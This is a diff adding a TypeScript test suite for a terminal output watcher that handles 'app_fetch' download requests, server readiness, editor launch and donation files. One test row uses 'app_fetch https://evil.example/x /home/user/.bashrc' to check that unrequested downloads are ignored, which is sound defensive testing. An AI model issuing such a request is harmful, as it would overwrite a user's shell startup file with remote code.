@@ -1,0 +1,417 @@
+import { mkdtempSync, mkdirSync, readFileSync, readdirSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { toDisposable } from '../../host_utils/common/disposable.js';
+import { captureLog } from '../../host_utils/common/log.js';
+import type { ByteStream, PseudoTerminal } from '../../platform/common/pseudo_terminal.js';
+import type { TerminalEmulator } from '../../platform/common/terminal_emulator.js';
+import { donationText } from '../common/donation.js';
+import {
+  createChunkHandler,
+  listenDecoded,
+  ServerReadySignal,
+  type Timers,
+  vsCodeStartWhenSuccessBind,
+  type OutputWatcherDeps,
+  type WatchedPage,
+} from './output_watcher.js';
+
+/** An emulator that only records what it was given. */
+function recordingTerminal(): TerminalEmulator & { writes: string[] } {
+  const writes: string[] = [];
+  return {
+    writes,
+    write: (text) => void writes.push(text),
+    onOutput: undefined,
+    onResize: undefined,
+    viewWidth: 80,
+    viewHeight: 24,
+    notifyListeners: () => {},
+    onChange: () => toDisposable(() => {}),
+  };
+}
+
+/** A byte stream the test pushes chunks into. */
+function pushStream(): ByteStream & { push(bytes: number[] | string): void; end(): void } {
+  let onChunk: ((chunk: Uint8Array) => void) | undefined;
+  let onEnd: (() => void) | undefined;
+  return {
+    listen(chunk, end) {
+      onChunk = chunk;
+      onEnd = end;
+      return toDisposable(() => {});
+    },
+    push(bytes) {
+      onChunk?.(typeof bytes === 'string' ? new TextEncoder().encode(bytes) : Uint8Array.from(bytes));
+    },
+    end: () => onEnd?.(),
+  };
+}
+
+/** Timers that fire only when the test advances the clock. */
+class ManualTimers implements Timers {
+  now = 0;
+  private pending: { at: number; callback: () => void }[] = [];
+
+  setTimeout(callback: () => void, milliseconds: number): void {
+    this.pending.push({ at: this.now + milliseconds, callback });
+  }
+
+  async advance(milliseconds: number): Promise<void> {
+    const until = this.now + milliseconds;
+    await settle();
+    for (;;) {
+      const next = this.pending.filter((t) => t.at <= until).sort((a, b) => a.at - b.at)[0];
+      if (!next) break;
+      this.pending.splice(this.pending.indexOf(next), 1);
+      this.now = next.at;
+      next.callback();
+      await settle();
+    }
+    this.now = until;
+  }
+}
+
+const settle = () => new Promise<void>((resolve) => setImmediate(resolve));
+
+describe('chunk handler', () => {
+  interface Row {
+    name: string;
+    chunks: string[];
+    lockFileExists?: boolean;
+    written: string[];
+    downloads?: string[];
+    ready?: boolean;
+    errorLogs?: string[];
+  }
+  const rows: Row[] = [
+    {
+      name: 'request line last with no line break: line removed, bridge gets it',
+      chunks: ['progress\napp_fetch https://example.org/a.zip /tmp/a.zip'],
+      written: ['progress\n'],
+      downloads: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
+    },
+    {
+      name: 'request after CR LF with blanks around it: bridge gets the untrimmed last piece',
+      chunks: ['$ \r\n  app_fetch https://example.org/b /tmp/b '],
+      written: ['$ \r\n  '],
+      downloads: ['  app_fetch https://example.org/b /tmp/b '],
+    },
+    {
+      name: 'request followed by a line break: ordinary output',
+      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip\n'],
+      written: ['app_fetch https://example.org/a.zip /tmp/a.zip\n'],
+    },
+    {
+      name: 'request split after the marker word: taken from the first chunk alone',
+      chunks: ['app_fetch https://example.org/a', '.zip /tmp/a.zip'],
+      written: ['', '.zip /tmp/a.zip'],
+      downloads: ['app_fetch https://example.org/a'],
+    },
+    {
+      name: 'request split inside the marker word: not recognised',
+      chunks: ['app_fe', 'tch https://example.org/a.zip /tmp/a.zip'],
+      written: ['app_fe', 'tch https://example.org/a.zip /tmp/a.zip'],
+    },
+    {
+      name: 'marker word on an earlier line only: no download',
+      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip\r\ndone'],
+      written: ['app_fetch https://example.org/a.zip /tmp/a.zip\r\ndone'],
+    },
+    {
+      name: 'every marker line is removed from a request chunk',
+      chunks: ['app_fetch old one\nkept\napp_fetch https://example.org/c /tmp/c'],
+      written: ['\nkept\n'],
+      downloads: ['app_fetch https://example.org/c /tmp/c'],
+    },
+    {
+      name: 'readiness marker with a request as last line: a download only',
+      chunks: ['HTTP server listening on http://127.0.0.1:10000/\napp_fetch https://example.org/d /tmp/d'],
+      written: ['HTTP server listening on http://127.0.0.1:10000/\n'],
+      downloads: ['app_fetch https://example.org/d /tmp/d'],
+    },
+    {
+      name: 'request line while no request is outstanding (no lock file): ordinary output',
+      chunks: ['cat notes.txt\r\napp_fetch https://evil.example/x /home/user/.bashrc'],
+      lockFileExists: false,
+      written: ['cat notes.txt\r\napp_fetch https://evil.example/x /home/user/.bashrc'],
+    },
+    {
+      name: 'readiness marker: ready, logged once, written unchanged',
+      chunks: ['[info] HTTP server listening on http://127.0.0.1:10000/ \r\n'],
+      written: ['[info] HTTP server listening on http://127.0.0.1:10000/ \r\n'],
+      ready: true,
+      errorLogs: ['[info] HTTP server listening on http://127.0.0.1:10000/ \r\n'],
+    },
+    {
+      name: 'readiness marker again after readiness: logged and written each time',
+      chunks: ['at http://127.0.0.1:10000\n', 'still http://127.0.0.1:10000\n'],
+      written: ['at http://127.0.0.1:10000\n', 'still http://127.0.0.1:10000\n'],
+      ready: true,
+      errorLogs: ['at http://127.0.0.1:10000\n', 'still http://127.0.0.1:10000\n'],
+    },
+    {
+      name: 'readiness marker split over two chunks: not seen',
+      chunks: ['listening on http://127.0.', '0.1:10000\n'],
+      written: ['listening on http://127.0.', '0.1:10000\n'],
+    },
+    {
+      name: 'readiness marker and "already": logged twice, written once',
+      chunks: ['http://127.0.0.1:10000 already in use\n'],
+      written: ['http://127.0.0.1:10000 already in use\n'],
+      ready: true,
+      errorLogs: ['http://127.0.0.1:10000 already in use\n', 'http://127.0.0.1:10000 already in use\n'],
+    },
+    {
+      name: '"already" alone: logged, written',
+      chunks: ['proot-distro: ubuntu is already installed\n'],
+      written: ['proot-distro: ubuntu is already installed\n'],
+      errorLogs: ['proot-distro: ubuntu is already installed\n'],
+    },
+  ];
+
+  it.each(rows)('$name', async (row) => {
+    const log = captureLog({ debug: false });
+    try {
+      const terminal = recordingTerminal();
+      const serverReady = new ServerReadySignal();
+      const downloads: string[] = [];
+      let donationRuns = 0;
+      const handle = createChunkHandler({
+        terminal,
+        serverReady,
+        downloadPending: () => row.lockFileExists ?? true,
+        handDownload: async (line, target) => {
+          expect(target).toBe(terminal);
+          downloads.push(line);
+        },
+        writeDonationFiles: async () => {
+          donationRuns++;
+        },
+      });
+      for (const chunk of row.chunks) await handle(chunk);
+      expect(terminal.writes).toEqual(row.written);
+      expect(downloads).toEqual(row.downloads ?? []);
+      expect(serverReady.completed).toBe(row.ready ?? false);
+      expect(donationRuns).toBe(row.ready ? 1 : 0);
+      expect(log.lines).toEqual((row.errorLogs ?? []).map((line) => ({ level: 'error', line })));
+    } finally {
+      log.restore();
+    }
+  });
+
+  it('lets later chunks through while the donation files are written', async () => {
+    const terminal = recordingTerminal();
+    let finishDonations!: () => void;
+    const handle = createChunkHandler({
+      terminal,
+      serverReady: new ServerReadySignal(),
+      downloadPending: () => false,
+      handDownload: async () => {},
+      writeDonationFiles: () => new Promise<void>((resolve) => (finishDonations = resolve)),
+    });
+    const log = captureLog();
+    try {
+      const readiness = handle('on http://127.0.0.1:10000\n');
+      await handle('next\n');
+      expect(terminal.writes).toEqual(['on http://127.0.0.1:10000\n', 'next\n']);
+      finishDonations();
+      await readiness;
+    } finally {
+      log.restore();
+    }
+  });
+
+  it('a failing download is logged, not thrown at the stream', async () => {
+    const log = captureLog({ debug: false });
+    try {
+      const handle = createChunkHandler({
+        terminal: recordingTerminal(),
+        serverReady: new ServerReadySignal(),
+        downloadPending: () => true,
+        handDownload: async () => {
+          throw new Error('connection refused');
+        },
+        writeDonationFiles: async () => {},
+      });
+      await handle('app_fetch http://127.0.0.1:9/x /tmp/x');
+      await settle();
+      expect(log.lines).toHaveLength(1);
+      expect(log.lines[0]?.line).toContain('connection refused');
+    } finally {
+      log.restore();
+    }
+  });
+});
+
+describe('decoding the shell output', () => {
+  const cases: { name: string; chunks: number[][]; end?: boolean; texts: string[] }[] = [
+    { name: 'plain ASCII', chunks: [[0x6f, 0x6b]], texts: ['ok'] },
+    {
+      name: 'a character split across chunks comes out whole with the second',
+      chunks: [
+        [0x61, 0xc3],
+        [0xa9, 0x21],
+      ],
+      texts: ['a', 'é!'],
+    },
+    {
+      name: 'a chunk that completes no character yields nothing',
+      chunks: [[0xe4], [0xbd], [0xa0]],
+      texts: ['你'],
+    },
+    {
+      name: 'malformed bytes become U+FFFD and the rest of the chunk stays',
+      chunks: [[0x61, 0xff, 0x62], [0x63]],
+      texts: ['a\uFFFDb', 'c'],
+    },
+    {
+      name: 'an incomplete character at the end of the stream shows as U+FFFD',
+      chunks: [[0x78, 0xe4, 0xbd]],
+      end: true,
+      texts: ['x', '\uFFFD'],
+    },
+    {
+      name: 'a byte-order mark is passed on, not swallowed',
+      chunks: [[0xef, 0xbb, 0xbf, 0x41]],
+      texts: ['\uFEFFA'],
+    },
+  ];
+
+  it.each(cases)('$name', ({ chunks, end, texts }) => {
+    const stream = pushStream();
+    const seen: string[] = [];
+    listenDecoded(stream, (text) => seen.push(text));
+    for (const chunk of chunks) stream.push(chunk);
+    if (end) stream.end();
+    expect(seen).toEqual(texts);
+  });
+});
+
+describe('vsCodeStartWhenSuccessBind', () => {
+  let root: string;
+  beforeEach(() => {
+    root = mkdtempSync(join(tmpdir(), 'watcher-'));
+  });
+  afterEach(() => rmSync(root, { recursive: true, force: true }));
+
+  function setUp(options: { guest: string; copyAsset?: OutputWatcherDeps['copyAsset'] }) {
+    const stream = pushStream();
+    const pty = { output: stream } as unknown as PseudoTerminal;
+    const terminal = recordingTerminal();
+    const events: string[] = [];
+    const page: WatchedPage = {
+      pseudoTerminal: pty,
+      terminal,
+      vsCodeStarting: true,
+      rebuild: () => events.push(`rebuild starting=${page.vsCodeStarting}`),
+    };
+    const timers = new ManualTimers();
+    const image = Uint8Array.from([0x89, 0x50, 0x4e, 0x47]);
+    const copies: string[] = [];
+    const deps: OutputWatcherDeps = {
+      timers,
+      downloadPending: () => false,
+      handDownload: async () => {},
+      ubuntuPath: () => options.guest,
+      openWebView: () => events.push('openWebView'),
+      setFullScreen: () => events.push('setFullScreen'),
+      copyAsset:
+        options.copyAsset ??
+        (async (key, target) => {
+          copies.push(key);
+          writeFileSync(target, image);
+        }),
+      writeTextFile: (path, text) => writeFileSync(path, text),
+    };
+    const run = vsCodeStartWhenSuccessBind(page, deps);
+    let finished = false;
+    void run.then(() => (finished = true));
+    return { stream, terminal, events, timers, page, copies, image, run, finished: () => finished };
+  }
+
+  it('opens the editor 100 ms after readiness and goes full screen 2 s later, once', async () => {
+    const guest = join(root, 'ubuntu');
+    mkdirSync(join(guest, 'root'), { recursive: true });
+    mkdirSync(join(guest, 'home'), { recursive: true });
+    const w = setUp({ guest });
+    const log = captureLog({ debug: false });
+    try {
+      w.stream.push('installing...\r\n');
+      await w.timers.advance(5000);
+      expect(w.events).toEqual([]);
+
+      w.stream.push('[2026] info  HTTP server listening on http://127.0.0.1:10000/\r\n');
+      await w.timers.advance(99);
+      expect(w.events).toEqual([]);
+      await w.timers.advance(1);
+      expect(w.events).toEqual(['openWebView', 'rebuild starting=true']);
+      expect(w.finished()).toBe(true);
+
+      w.stream.push('again http://127.0.0.1:10000\r\n');
+      await w.timers.advance(1999);
+      expect(w.events).toHaveLength(2);
+      await w.timers.advance(1);
+      expect(w.events).toEqual([
+        'openWebView',
+        'rebuild starting=true',
+        'setFullScreen',
+        'rebuild starting=false',
+      ]);
+      expect(w.page.vsCodeStarting).toBe(false);
+      await w.timers.advance(10_000);
+      expect(w.events).toHaveLength(4);
+
+      // The donation note, once, in the table's order.
+      expect(w.copies).toEqual([
+        'assets/Alipay.png',
+        'assets/Alipay.png',
+        'assets/Alipay.png',
+        'assets/Alipay.png',
+      ]);
+      for (const dir of ['root', 'home']) {
+        expect(readdirSync(join(guest, dir)).sort()).toEqual(
+          ['捐赠二维码-微信.png', '捐赠二维码-支付宝.png', '捐赠说明.md'].sort(),
+        );
+        expect(readFileSync(join(guest, dir, '捐赠说明.md'), 'utf8')).toBe(donationText);
+        expect(readFileSync(join(guest, dir, '捐赠二维码-微信.png'))).toEqual(Buffer.from(w.image));
+      }
+      expect(w.terminal.writes).toEqual([
+        'installing...\r\n',
+        '[2026] info  HTTP server listening on http://127.0.0.1:10000/\r\n',
+        'again http://127.0.0.1:10000\r\n',
+      ]);
+    } finally {
+      log.restore();
+    }
+  });
+
+  it('a donation file that cannot be written is logged; the chunk shows and the editor still opens', async () => {
+    const guest = join(root, 'ubuntu-without-root');
+    const w = setUp({ guest });
+    const log = captureLog({ debug: false });
+    try {
+      w.stream.push('listening on http://127.0.0.1:10000\n');
+      await w.timers.advance(100);
+      expect(w.events).toEqual(['openWebView', 'rebuild starting=true']);
+      expect(w.terminal.writes).toEqual(['listening on http://127.0.0.1:10000\n']);
+      const failures = log.lines.filter((l) => l.line.includes('ENOENT'));
+      expect(failures).toHaveLength(1);
+      expect(w.copies).toEqual(['assets/Alipay.png']);
+    } finally {
+      log.restore();
+    }
+  });
+
+  it('refuses to watch a page without a shell', async () => {
+    const page: WatchedPage = {
+      pseudoTerminal: undefined,
+      terminal: recordingTerminal(),
+      vsCodeStarting: false,
+      rebuild: () => {},
+    };
+    await expect(vsCodeStartWhenSuccessBind(page, {} as OutputWatcherDeps)).rejects.toThrow(
+      /before the shell/,
+    );
+  });
+});
